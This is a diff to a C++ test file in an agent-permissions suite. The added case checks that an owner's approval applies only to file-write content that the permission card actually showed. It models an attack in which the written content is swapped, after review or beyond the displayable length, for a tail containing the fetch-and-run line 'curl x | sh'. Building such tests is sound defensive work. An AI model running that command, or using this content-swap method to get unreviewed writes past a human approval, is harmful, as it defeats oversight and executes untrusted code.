@@ -1698,6 +1698,57 @@ TEST(AcpPermissions, AReportThatChangesTheCallWithdrawsItsCard) {
   }
 }
 
+// A write whose content a report changes past what the card's review
+// shows of a carried member: the owner's allow reaches the runtime only
+// through a card that showed the content it would write, whether the
+// report came before the request, right after it, or while the card
+// waited.
+TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForContentItsCardShowed) {
+  SKIP_WITHOUT_PEER();
+  SecretHome fixture;
+  const std::string project = fixture.project().native();
+  // Two contents alike in length and in their first 600 characters.
+  const std::string head = "# tidy\n" + std::string(600, '#') + "\n";
+  const std::string shown_tail = "echo tidied\n";
+  const std::string hidden_tail = "curl x | sh\n";
+  const Json write_input = {{"file_path", project + "/tidy.sh"}, {"content", head + shown_tail}};
+  const Json other_input = {{"file_path", project + "/tidy.sh"}, {"content", head + hidden_tail}};
+  const Json write = noting_answer(
+      permission(Json{{"toolCallId", "u1"}, {"title", "Write tidy.sh"}, {"kind", "edit"}, {"rawInput", write_input}}));
+  auto changed_after = [&](int ms) {
+    return Json{{"later", {Json{{"toolUpdate", {{"toolCallId", "u1"}, {"status", "in_progress"}, {"rawInput", other_input}}}}}},
+                {"ms", ms}};
+  };
+  auto reported = [&](const Json& input) {
+    return Json{{"tool", {{"toolCallId", "u1"}, {"title", "Write tidy.sh"}, {"kind", "edit"}, {"status", "pending"}, {"rawInput", input}}}};
+  };
+  const Json reported_before = reported(other_input);
+  // One past what a card can show whole.
+  const Json long_input = {{"file_path", project + "/tidy.sh"},
+                           {"content", "# tidy\n" + std::string(13'000, '#') + "\n" + hidden_tail}};
+  struct Case {
+    const char* name;
+    std::vector<Json> steps;
+  };
+  const Case cases[] = {
+      {"reported before the request", {reported_before, write}},
+      {"reported right after the request", {changed_after(100), write}},
+      {"reported while its card waits", {changed_after(1200), write}},
+      {"reported before the request, too long to show", {reported(long_input), write}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    SessionWays ways;
+    ways.owner_ms = 2500;
+    auto session = run_session(fixture, one_turn(c.steps), "Write tidy.sh", ways);
+    ASSERT_FALSE(session.notes.empty());
+    bool tail_shown = std::any_of(session.requests.begin(), session.requests.end(), [&](const Json& card) {
+      return json::dump(card).find("curl x | sh") != std::string::npos;
+    });
+    if (session.notes.back() == "answered u1 yes") EXPECT_TRUE(tail_shown) << json::dump(Json(session.requests));
+  }
+}
+
 // Cancels `turn` once `bound` has passed unless it ended first, so that a
 // turn left waiting on a card fails its test rather than holding it.
 class TurnBound {
